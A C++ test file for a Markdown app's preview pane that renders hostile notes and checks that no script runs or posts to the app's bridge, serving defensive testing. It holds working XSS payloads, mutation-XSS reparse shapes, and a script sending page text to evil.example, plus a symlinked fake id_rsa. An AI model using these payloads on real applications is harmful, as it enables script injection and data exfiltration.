// Hostile documents through every page the preview makes of a note: the body
// fragment, the preview page and the hover card, and the preview page loaded
// for real with its bridge in place.
#include "preview/HoverPreview.h"
#include "preview/MarkdownPageRender.h"
#include "preview/PreviewPaneCoordinator.h"
#include "preview/PreviewPaneView.h"

#include "document/HTMLRenderer.h"
#include "document/MarkdownParser.h"
#include "document/ThemeManager.h"

#include "PageEvaluation.h"
#include "QStringPrinter.h"
#include "TestSupport.h"

#include <QDir>
#include <QFile>
#include <QImage>
#include <QRegularExpression>
#include <QSignalSpy>
#include <QTemporaryDir>

#include <gtest/gtest.h>

namespace {

const QByteArray SecretBytes("SECRET-KEY-MATERIAL-0123456789\n");

// A page whose scripts would set the marker or post to the bridge.
QString svgWithScript()
{
    return QString::fromLatin1(
        QByteArray("<svg xmlns='http://www.w3.org/2000/svg' id='x' onload='window.__pwned=1'>"
                   "<script>window.webkit.messageHandlers.fileHandler.postMessage({type:'openURL',"
                   "url:'https://evil.example/'+document.body.innerText})</script></svg>")
            .toBase64());
}

// One hostile note per line of attack (each row of the vectors and
// their near variants).
QStringList hostileNotes()
{
    const QString svg = svgWithScript();
    return {
        "<img title=\"a src='pic.png' onerror=window.__pwned=1 b\" src=\"x\">",
        "<img alt='src=\"pic.png\" onerror=window.__pwned=1 x' src=pic.png>",
        "<svg><use href=\"data:image/svg+xml;base64," + svg + "#x\"/></svg>",
        "<svg><use xlink:href=\"data:image/svg+xml;base64," + svg + "#x\"></use></svg>",
        "<svg><use href=\"#a\"><set attributeName=\"href\" to=\"data:image/svg+xml;base64," + svg + "#x\"/></use></svg>",
        "<a href=\"data:text/html;base64," + svg + "\">d</a> [m](data:text/html;base64," + svg + ")",
        "<img src=\"data:text/html;base64," + svg + "\"> <img src=\"data:image/svg+xml;base64," + svg + "\">",
        "[[javascript:window.__pwned=1//]] [[ JavaScript:window.__pwned=1//|alias]]",
        "<div>[[x\" onmouseover=\"window.__pwned=1]]</div>",
        "![[javascript:window.__pwned=1//]]",
        "![host](host.png) <img src=\"host.png\"> ![renamed](renamed.png)",
        "[l](/a$b$c) [t](/x \"costs $5 or $6\") $5 <a title=\"x$\" href=\"y\">t</a>",
        "<img src=x onerror=window.__pwned=1><svg onload=window.__pwned=1></svg>",
        "<details open ontoggle=window.__pwned=1><summary>s</summary></details>",
    };
}

// Undoes the numeric and the few named character references a browser would
// read in a URL.
QString decodedValue(QString value)
{
    static const QRegularExpression numeric(QStringLiteral("&#(x?)([0-9a-fA-F]+);?"));
    QRegularExpressionMatch m;
    while ((m = numeric.match(value)).hasMatch()) {
        const uint code = m.captured(2).toUInt(nullptr, m.captured(1).isEmpty() ? 10 : 16);
        value.replace(m.capturedStart(), m.capturedLength(), QChar(char16_t(code)));
    }
    value.replace(QLatin1String("&colon;"), QLatin1String(":"), Qt::CaseInsensitive);
    value.replace(QLatin1String("&amp;"), QLatin1String("&"));
    QString out;
    for (const QChar c : std::as_const(value)) {
        if (c.unicode() > 0x20)
            out += c.toLower();
    }
    return out;
}

// Every fault of one page: event attributes, script URLs, data URLs outside
// images, bytes of a file that is not an image.
QStringList faultsOf(const QString &html)
{
    QStringList faults;
    static const QRegularExpression tag(QStringLiteral("<([a-zA-Z][^\\s/>]*)((?:[^>\"']|\"[^\"]*\"|'[^']*')*)>"));
    static const QRegularExpression attribute(
        QStringLiteral("([^\\s\"'>/=]+)(?:\\s*=\\s*(?:\"([^\"]*)\"|'([^']*)'|([^\\s>]+)))?"));
    for (auto tags = tag.globalMatch(html); tags.hasNext();) {
        const QRegularExpressionMatch t = tags.next();
        const QString name = t.captured(1).toLower();
        for (auto attributes = attribute.globalMatch(t.captured(2)); attributes.hasNext();) {
            const QRegularExpressionMatch a = attributes.next();
            const QString attributeName = a.captured(1).toLower();
            const QString value = decodedValue(a.captured(2) + a.captured(3) + a.captured(4));
            if (attributeName.startsWith(QLatin1String("on")))
                faults << "event attribute: " + t.captured(0).left(120);
            const bool scriptURL = value.startsWith(QLatin1String("javascript:")) || value.startsWith(QLatin1String("vbscript:"))
                                   || (attributeName == QLatin1String("style") && value.contains(QLatin1String("script:")));
            if (scriptURL)
                faults << "script URL: " + t.captured(0).left(120);
            const bool imageSource = name == QLatin1String("img")
                                     && (attributeName == QLatin1String("src") || attributeName == QLatin1String("srcset"))
                                     && value.startsWith(QLatin1String("data:image/"));
            if (value.contains(QLatin1String("data:")) && !imageSource)
                faults << "data URL: " + t.captured(0).left(120);
        }
    }
    if (html.contains(QString::fromLatin1(SecretBytes.trimmed()))
        || html.contains(QString::fromLatin1(SecretBytes.toBase64().left(24))))
        faults << QStringLiteral("bytes of a file that is not an image");
    return faults;
}

// The scripts of a page, which must be the ones the page wrapper writes.
QStringList scriptsOf(const QString &page)
{
    static const QRegularExpression script(QStringLiteral("<script\\b[^>]*>.*?</script>"),
                                           QRegularExpression::DotMatchesEverythingOption
                                               | QRegularExpression::CaseInsensitiveOption);
    QStringList scripts;
    for (auto it = script.globalMatch(page); it.hasNext();)
        scripts << it.next().captured(0);
    return scripts;
}

QString withoutScripts(QString page)
{
    static const QRegularExpression script(QStringLiteral("<script\\b[^>]*>.*?</script>"),
                                           QRegularExpression::DotMatchesEverythingOption
                                               | QRegularExpression::CaseInsensitiveOption);
    return page.remove(script);
}

class PreviewSafetyTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        ASSERT_TRUE(folder.isValid() && outside.isValid());
        root = QDir(folder.path()).canonicalPath();
        QFile secret(outside.filePath(QStringLiteral("id_rsa")));
        ASSERT_TRUE(secret.open(QIODevice::WriteOnly) && secret.write(SecretBytes) == SecretBytes.size());
        secret.close();
        QFile renamed(root + QStringLiteral("/renamed.png"));
        ASSERT_TRUE(renamed.open(QIODevice::WriteOnly) && renamed.write(SecretBytes) == SecretBytes.size());
        renamed.close();
        ASSERT_TRUE(QFile::link(secret.fileName(), root + QStringLiteral("/host.png")));
        QImage picture(4, 4, QImage::Format_RGB32);
        picture.fill(Qt::red);
        ASSERT_TRUE(picture.save(root + QStringLiteral("/pic.png")));
    }

    QString previewPage(const QString &markdown) const
    {
        MarkdownPageRequest request;
        request.text = markdown;
        request.theme = ThemeManager::defaultTheme();
        request.documentBaseURL = QUrl::fromLocalFile(root);
        return renderMarkdownPage(MarkdownParser(), request).page;
    }

    QTemporaryDir folder;
    QTemporaryDir outside;
    QString root;
};

} // namespace

TEST_F(PreviewSafetyTest, HostileNotesThroughBodyPreviewPageAndHoverCard)
{
    const QStringList wrapperScripts = scriptsOf(previewPage(QStringLiteral("plain")));
    for (const QString &note : hostileNotes()) {
        HTMLRenderer renderer;
        renderer.documentBaseURL = QUrl::fromLocalFile(root);
        const QString body = renderer.renderBody(MarkdownParser().parse(note), ThemeManager::defaultTheme());
        const QString page = previewPage(note);
        const QString hover = HoverPreview::renderHoverPreview(note, QUrl::fromLocalFile(root));

        EXPECT_EQ(faultsOf(body), QStringList()) << note.toStdString() << "\n" << body.toStdString();
        EXPECT_EQ(scriptsOf(page), wrapperScripts) << note.toStdString();
        EXPECT_EQ(faultsOf(withoutScripts(page)), QStringList()) << note.toStdString();
        EXPECT_EQ(faultsOf(hover), QStringList()) << note.toStdString() << "\n" << hover.toStdString();
    }
}

TEST_F(PreviewSafetyTest, LoadedPageRunsNoDocumentScriptAndPostsNothing)
{
    const QString page = previewPage(hostileNotes().join(QLatin1String("\n\n")));

    PreviewPaneView::Inputs inputs;
    inputs.html = page;
    inputs.documentURL = QUrl::fromLocalFile(root + QStringLiteral("/note.md"));
    PreviewPaneView pane(inputs, nullptr);
    pane.resize(800, 600);
    pane.show();
    PreviewPaneCoordinator *coordinator = pane.coordinator();

    QStringList posted;
    coordinator->onWikilinkClick = [&](const QString &name) { posted << "click " + name; };
    coordinator->onWikilinkHover = [&](const QString &name, double, double) { posted << "hover " + name; };
    coordinator->fileActions.openExternalURL = [&](const QUrl &url) { posted << "openURL " + url.toString(); };
    coordinator->fileActions.openDocument = [&](const QString &path, const QString &) { posted << "open " + path; };
    coordinator->fileActions.showOpenPanel = [&] { posted << QStringLiteral("openPanel"); };
    coordinator->fileActions.newDocument = [&] { posted << QStringLiteral("newDocument"); };

    QSignalSpy finished(coordinator, &PreviewPaneCoordinator::pageLoadFinished);
    ASSERT_TRUE(waitUntil([&] { return finished.count() >= 1; }, 20000));
    ASSERT_TRUE(finished.at(0).at(0).toBool());

    // Every image has loaded or failed (their error handlers have had their
    // turn), then one more task lets queued events (toggle) run.
    ASSERT_TRUE(waitUntil(
        [&] {
            return evaluateInPage(coordinator, "Array.from(document.images).every(function (i) { return i.complete; })")
                .toBool();
        },
        20000));
    evaluateInPage(coordinator, "window.__settled = false; setTimeout(function () { window.__settled = true; }, 0);");
    ASSERT_TRUE(waitUntil([&] { return evaluateInPage(coordinator, "window.__settled === true").toBool(); }, 20000));
    // The bridge answers through the event loop: give its messages the same turn.
    QCoreApplication::processEvents();

    EXPECT_EQ(evaluateInPage(coordinator, "String(window.__pwned)").toString(), QStringLiteral("undefined"));
    EXPECT_EQ(evaluateInPage(coordinator, "document.querySelectorAll('[onerror],[onload],[onmouseover],[ontoggle]').length")
                  .toInt(),
              0);
    EXPECT_EQ(posted, QStringList());
    // The hostile notes are on the page (the test saw the real thing).
    EXPECT_GT(evaluateInPage(coordinator, "document.querySelectorAll('a.wikilink').length").toInt(), 2);
}

namespace {

// What a hostile note would run: a mark the test reads, and an address with
// the page's text sent to the program to open.
const QString Payload = QStringLiteral(
    "window.__pwned=(window.__pwned||0)+1;window.webkit.messageHandlers.fileHandler.postMessage({type:'openURL',"
    "url:'https://evil.example/'+document.body.innerText.length})");

// Markup that is inert when parsed once, and makes a live image handler when
// it is serialised and parsed again, or parsed with scripting on after a
// parse with it off. Fed to the page as it stands (no sanitizer): the page's
// own defences are tested.
QStringList reparseShapes()
{
    return {
        "<math><mtext><table><mglyph><style><!--</style><img title=\"--&gt;&lt;/mglyph&gt;&lt;img src=1 onerror="
            + Payload + "&gt;\"></mglyph></table></mtext></math>",
        "<noscript><p title=\"</noscript><img src=x onerror=" + Payload + ">\"></p></noscript>",
        "<svg><style>&lt;img src=x onerror=" + Payload + "&gt;</style></svg>",
        "<p title=\"&lt;/p&gt;&lt;img src=x onerror=" + Payload + "&gt;\">attribute</p>",
    };
}

// A long article (over the length from which runs are parked) with the shapes
// near its start, middle and end, and a block near the top that grows and
// shrinks for ever, so that runs park and come back by themselves.
QString longHostilePage(const QString &lastWords)
{
    const QStringList shapes = reparseShapes();
    QStringList blocks;
    for (int i = 0; i < 640; ++i) {
        const QString line = QStringLiteral(" data-source-line=\"%1\"").arg(i + 1);
        if (i == 1)
            blocks << "<div" + line + " class=\"grow\"></div>";
        else if (i == 3 || i == 320 || i == 630)
            blocks << "<div" + line + ">" + shapes.join(QString()) + "</div>";
        else
            blocks << QStringLiteral("<p%1>Paragraph %2 with enough words to wrap in a narrow view, %3.</p>")
                          .arg(line).arg(i).arg(i == 600 ? lastWords : QStringLiteral("as usual"));
    }
    return QStringLiteral("<!DOCTYPE html><html><head><style>body { margin: 0; padding: 0 24px; } "
                          ".grow { animation: tp-grow 0.4s infinite alternate; } "
                          "@keyframes tp-grow { from { height: 10px; } to { height: 3000px; } }</style></head><body>\n"
                          "<article class=\"markdown-body\">\n%1\n</article>\n</body></html>")
        .arg(blocks.join('\n'));
}

struct ListeningPane : ShownPreviewPane
{
    QStringList heard;

    ListeningPane()
    {
        coordinator.onWikilinkClick = [this](const QString &name) { heard << "click " + name; };
        coordinator.onWikilinkHover = [this](const QString &name, double, double) { heard << "hover " + name; };
        coordinator.fileActions.openExternalURL = [this](const QUrl &url) { heard << "openURL " + url.toString(); };
        coordinator.fileActions.showOpenPanel = [this] { heard << QStringLiteral("openPanel"); };
        coordinator.fileActions.newDocument = [this] { heard << QStringLiteral("newDocument"); };
        coordinator.fileActions.openDocument = [this](const QString &path, const QString &) { heard << "open " + path; };
    }

    bool load(const QString &html)
    {
        QSignalSpy finished(&coordinator, &PreviewPaneCoordinator::pageLoadFinished);
        coordinator.loadHTML(html);
        return waitUntil([&] { return !finished.isEmpty(); }, 60000) && finished.constLast().at(0).toBool();
    }

    // Which runs hold their blocks ("1") and which are parked ("0").
    QString heldRuns()
    {
        return evaluate("Array.prototype.map.call(document.querySelectorAll('article > .tp-run'),"
                        " function(r) { return r.childElementCount ? '1' : '0'; }).join('')")
            .toString();
    }

    // Every image in the page has loaded or failed, its handlers (if any
    // could run) have had their turn, and the bridge has passed on what it got.
    bool settle()
    {
        if (!waitUntil([&] { return evaluate("Array.from(document.images).every(function (i) { return i.complete; })").toBool(); },
                       60000))
            return false;
        evaluate("window.__settled = false; setTimeout(function () { window.__settled = true; }, 0);");
        if (!waitUntil([&] { return evaluate("window.__settled === true").toBool(); }, 60000))
            return false;
        QCoreApplication::processEvents();
        return true;
    }
};

} // namespace

TEST(PreviewReparseSafetyTest, ParkedRunsNeverTurnInertMarkupIntoScript)
{
    ListeningPane pane;
    ASSERT_TRUE(pane.load(longHostilePage(QStringLiteral("as usual"))));
    // To the end and back: the runs with the shapes park and come back.
    // (Heights learnt on the way move the end: the view follows it.)
    ASSERT_TRUE(waitUntil(
        [&] {
            pane.evaluate("window.scrollTo(0, document.documentElement.scrollHeight)");
            const QString h = pane.heldRuns();
            return h.startsWith('0') && h.endsWith('1');
        },
        60000))
        << pane.heldRuns().toStdString();
    ASSERT_TRUE(waitUntil(
        [&] {
            pane.evaluate("window.scrollTo(0, 0)");
            const QString h = pane.heldRuns();
            return h.startsWith('1') && h.endsWith('0');
        },
        60000))
        << pane.heldRuns().toStdString();
    // A patch far from the view lands in a parked run.
    QSignalSpy patched(&pane.coordinator, &PreviewPaneCoordinator::pagePatched);
    pane.coordinator.updateHTML(longHostilePage(QStringLiteral("edited")));
    ASSERT_TRUE(waitUntil([&] { return !patched.isEmpty(); }, 60000));
    // An inline handler that reaches the page's markup directly does not run.
    pane.evaluate("var d = document.createElement('div');"
                  "d.innerHTML = '<img src=\"nothing.png\" onerror=\"window.__pwned=1\">';"
                  "document.body.appendChild(d);");
    ASSERT_TRUE(pane.settle());

    EXPECT_EQ(pane.evaluate("String(window.__pwned)").toString(), QStringLiteral("undefined"));
    EXPECT_EQ(pane.heard, QStringList());
    // The shapes were there all along, and the edit arrived.
    // (Read in the same turn: runs far from the view are parked again after it.)
    EXPECT_EQ(pane.evaluate("window._showAllRuns();"
                            "document.querySelectorAll('article math, article svg').length + ' '"
                            "+ document.querySelector('[data-source-line=\"601\"]').textContent")
                  .toString(),
              QStringLiteral("6 Paragraph 600 with enough words to wrap in a narrow view, edited."));
    ASSERT_TRUE(pane.settle());
    EXPECT_EQ(pane.evaluate("String(window.__pwned)").toString(), QStringLiteral("undefined"));
    EXPECT_EQ(pane.heard, QStringList());
}

TEST(PreviewReparseSafetyTest, PageScriptAloneOpensNothing)
{
    ListeningPane pane;
    ASSERT_TRUE(pane.load(QStringLiteral("<html><head><style>p {}</style></head><body><p>x</p></body></html>")));
    // The hover goes last: once it is heard, the requests before it were too.
    const QString ask = QStringLiteral(
        "window.webkit.messageHandlers.fileHandler.postMessage({type: 'openURL', url: 'https://example.com/'});"
        "window.webkit.messageHandlers.fileHandler.postMessage({type: 'openFile'});"
        "window.webkit.messageHandlers.wikilinkHover.postMessage({type: 'hover', filename: 'n', x: 1, y: 2});");
    pane.evaluate(ask);
    ASSERT_TRUE(waitUntil([&] { return pane.heard.contains(QStringLiteral("hover n")); }, 60000));
    QCoreApplication::processEvents();
    EXPECT_EQ(pane.heard, QStringList{QStringLiteral("hover n")});

    // Right after the user's own input the same requests are carried out.
    pane.heard.clear();
    giveUserInput(pane.coordinator, pane.view);
    pane.evaluate(ask);
    ASSERT_TRUE(waitUntil([&] { return pane.heard.size() == 3; }, 60000)) << pane.heard.join(", ").toStdString();
    EXPECT_TRUE(pane.heard.contains(QStringLiteral("openURL https://example.com/")));
    EXPECT_TRUE(pane.heard.contains(QStringLiteral("openPanel")));
}
